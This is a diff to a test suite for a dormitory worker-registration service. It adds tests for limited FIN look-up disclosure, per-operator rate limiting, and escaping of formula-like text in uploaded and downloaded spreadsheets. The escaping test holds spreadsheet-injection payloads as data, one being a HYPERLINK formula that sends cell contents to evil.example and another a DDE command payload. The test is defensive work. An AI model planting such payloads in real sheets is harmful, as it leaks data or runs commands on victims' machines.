@@ -80,9 +80,9 @@ describe('registration in and out by FIN', () => {
 
   it('moves a worker registered in another group\'s dormitory, ending that stay, and tells only where it was', async () => {
     await registerIn(ctx, w.operatorA, w.siteA, FINS.s1, { Remarks: 'bed 4' });
-    const asked = await registered(w.operatorB, FINS.s1);
-    expect(asked.data).toMatchObject({ IsRegistered: true, Record: { SiteId: w.siteA, Fin: FINS.s1, BlockNo: '', UnitNo: '', Remarks: '' } });
-    expect((await registered(w.operatorA, FINS.s1)).data.Record).toMatchObject({ UnitNo: '12', Remarks: 'bed 4' });
+    // Whoever asks learns whether and where, nothing of the unit, dates or remarks.
+    expect((await registered(w.operatorB, FINS.s1)).data).toEqual({ IsRegistered: true, Record: { SiteId: w.siteA } });
+    expect((await registered(w.operatorA, FINS.s1)).data).toEqual({ IsRegistered: true, Record: { SiteId: w.siteA } });
 
     ctx.clock.advanceMinutes(5);
     await registerIn(ctx, w.operatorB, w.siteB, FINS.s1);
@@ -91,6 +91,17 @@ describe('registration in and out by FIN', () => {
     const history = (await search(w.operatorA, w.siteA, { FinNo: FINS.s1 })).data;
     expect(history).toEqual([expect.objectContaining({ RegisterOutDate: ctx.clock.now().toISOString() })]);
     expect((await registered(w.operatorA, FINS.s1)).data.Record.SiteId).toBe(w.siteB);
+  });
+
+  it('answers at most the FIN look-up limit per operator in a minute', async () => {
+    const answers = [];
+    for (let i = 0; i < 31; i += 1) answers.push(await registered(w.operatorB, FINS.s1));
+    expect(answers.slice(0, 30).every((a) => a.msg === 1)).toBe(true);
+    expect(answers[30]).toMatchObject({ msg: 2, data: 'Too many FIN checks in a minute. Please wait a minute and try again.' });
+    // Another operator has a limit of their own, and past the minute the first may ask again.
+    expect((await registered(w.operatorA, FINS.s1)).msg).toBe(1);
+    ctx.clock.advance(61_000);
+    expect((await registered(w.operatorB, FINS.s1)).msg).toBe(1);
   });
 
   it('registers out a resident of this dormitory only', async () => {
@@ -242,6 +253,25 @@ describe('nominal roll and batch de-registration sheets', () => {
     expect(await count(w.operatorB, w.siteB)).toBe(1);
     const upload = await ctx.db.kysely.selectFrom('sheet_uploads').select(['inserted_count', 'existing_count']).where('kind', '=', 'registerout').executeTakeFirstOrThrow();
     expect(upload).toEqual({ inserted_count: 1, existing_count: 2 });
+  });
+
+  it('writes formula-looking texts so no spreadsheet program runs them, in the result sheet and the downloaded roll', async () => {
+    const texts = ['=HYPERLINK("http://evil.example/?"&A2,"Click")', "=cmd|' /C calc'!A0", '+1+2', '-3', '@SUM(A1)', 'plain - text'];
+    const fins = [FINS.s1, FINS.t1, FINS.f1, FINS.g1, FINS.m1, FINS.s2];
+    const res = await uploadNominals(w.operatorA, w.siteA, await xlsxBase64([['FIN', 'Block', 'Floor', 'Unit', 'Remarks'], ...fins.map((fin, i) => [fin, '7', '1', String(i + 1), texts[i]!])]));
+    expect(res.msg).toBe(1);
+    const guarded = texts.map((t) => (/^[=+\-@]/.test(t) ? `'${t}` : t));
+    expect((await readXlsx(res.data.NominalsBase64)).slice(1).map((r) => r[5])).toEqual(guarded);
+
+    const download = await ctx.app.inject({
+      method: 'GET', url: `${API}/resident/downloadnominals/${w.siteA}`, headers: { owner: uid(w.operatorA), token: w.operatorA.token },
+    });
+    const roll = await readXlsx(download.rawPayload);
+    expect(roll.slice(1).map((r) => r[5])).toEqual(guarded);
+    // Stored as typed, and a downloaded roll sent back keeps the texts as they were.
+    expect((await search(w.operatorA, w.siteA, { FinNo: FINS.s1 })).data[0].Remarks).toBe(texts[0]);
+    expect((await uploadNominals(w.operatorA, w.siteA, download.rawPayload.toString('base64'))).msg).toBe(1);
+    expect((await search(w.operatorA, w.siteA, { FinNo: FINS.t1 })).data[0].Remarks).toBe(texts[1]);
   });
 
   it('downloads the roll in the columns the upload reads, so it can be sent back', async () => {
